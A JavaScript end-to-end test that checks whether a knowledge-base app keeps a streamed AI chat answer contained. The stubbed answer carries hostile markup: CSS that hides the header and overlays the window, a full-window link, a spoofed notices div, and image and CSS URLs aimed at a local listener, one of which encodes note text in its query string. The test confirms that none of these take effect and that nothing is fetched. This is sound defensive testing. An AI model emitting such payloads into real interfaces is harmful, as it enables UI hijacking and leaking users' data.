// A streamed AI answer stays in its own box, as a note does: whatever the model writes (a style
// sheet, a full-window link, the notices' id, images and CSS addresses that would carry text away)
// leaves the frame shown and on top, notices still show, and nothing the answer names is fetched:
// its images show as links with their alt text.
import assert from "node:assert/strict";
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { waitFor } from "../lib/app.mjs";
import { ListeningSocket, frameState, noticeShown, settleFetches } from "../lib/contained.mjs";
import { saveScreenshot, typeText } from "../lib/page.mjs";
import { LlmDouble } from "../lib/llm_double.mjs";

const root = mkdtempSync("/tmp/brenlo-e2e-contained-ai-");
mkdirSync(join(root, "raw/sources"), { recursive: true });
mkdirSync(join(root, "wiki/concepts"), { recursive: true });
writeFileSync(join(root, "wiki/concepts/tide.md"), "# 潮汐\n\n潮汐由月球引力引起。\n");

let watched;
let double;

const ENTER = "\uE007";

// The answer, cut so that addresses and markup arrive over several fragments.
const hostileAnswer = (at) => [
  "潮汐由月球引力引起。\n\n<style>header, nav, aside { visibility: hidden !important; } ",
  `body::after { content: ""; position: fixed; inset: 0; z-index: 2147483647; background: red; } .markdown-body { background: url(${at("rule")}); }</style>\n\n`,
  '<a href="#/settings" style="position: fixed; inset: 0; z-index: 2147483647; display: block">full-window link</a>\n\n',
  '<div id="brenlo-notices" style="display: none">notices hidden here</div>\n\n',
  `![secret chart](${at("image?d=")}`, "the-note-text)\n\n",
  `<img src="${at("raw-image")}" alt="raw image"> <p style="background-image: url(${at("attribute")})">styled</p>\n\n`,
  "[missing note](nowhere.md)\n",
];

export default {
  name: "an AI answer in its box",
  edition: "llm",
  options: async () => {
    watched = await ListeningSocket.start();
    double = await LlmDouble.start({ chatFragments: hostileAnswer((path) => watched.address(path)) });
    return {
      config: {
        mode: "offline",
        repositories: [{ id: "kb", name: "知识库", kind: "local", local: { root_path: root } }],
        active_repository_id: "kb",
        llm: { provider: "custom", base_url: double.url, model_chat: "double-chat", model_ingest: "double-ingest" },
      },
    };
  },
  after: async () => {
    await double?.close();
    await watched?.close();
    rmSync(root, { recursive: true, force: true });
  },
  tests: [
    ["a streamed answer leaves the frame on top, shows its images as links and fetches nothing", async (app, { buildDir }) => {
      await app.waitForShownWindow(1280, 800);
      await app.inWindow("main");
      await app.session.execute("location.hash = '#/chat'");
      const field = await waitFor(() => app.session.find("textarea").catch(() => null), 20000, "the question field");
      await typeText(app, field, "潮汐是怎么形成的？");
      await app.session.call("POST", `/element/${field}/value`, { text: ENTER });

      const answer = "article[data-role=assistant]";
      await waitFor(() => app.session.execute("const a = document.querySelector(arguments[0]); return a !== null && a.textContent.includes('missing note')", answer),
        20000, "the streamed answer");
      // The answer is looked up again: the streamed article may give way to the stored one.
      const shown = await waitFor(() => app.session.execute(`
        const answer = document.querySelector(arguments[0]);
        return answer && {
          images: answer.querySelectorAll("img, image, picture, video, audio").length,
          links: [...answer.querySelectorAll("a[target=_blank]")].map((a) => [a.textContent, a.getAttribute("href")]),
          namedLikeNotices: document.querySelectorAll("#brenlo-notices .markdown-body, .markdown-body #brenlo-notices").length,
        };`, answer), 20000, "the answer shown");
      assert.deepEqual(shown, {
        images: 0,
        links: [["secret chart", watched.address("image?d=the-note-text")], ["raw image", watched.address("raw-image")]],
        namedLikeNotices: 0,
      });
      assert.deepEqual(await frameState(app, ["header", "nav", "[data-testid=chat-sessions]"]),
        { header: "on top", nav: "on top", "[data-testid=chat-sessions]": "on top" });
      assert.equal(await app.session.execute("return getComputedStyle(document.body, '::after').content"), "none");

      await app.session.click(await app.session.find(`${answer} a[href='nowhere.md']`));
      assert.deepEqual(await noticeShown(app, "当前环境没有参照文档，无法打开相对链接：nowhere.md"), { shown: true, inContent: false });

      await settleFetches(app);
      assert.equal(watched.connections, 0, "the answer reached the listening socket");
      await saveScreenshot(app, buildDir, "contained-ai-answer");
    }],
  ],
};
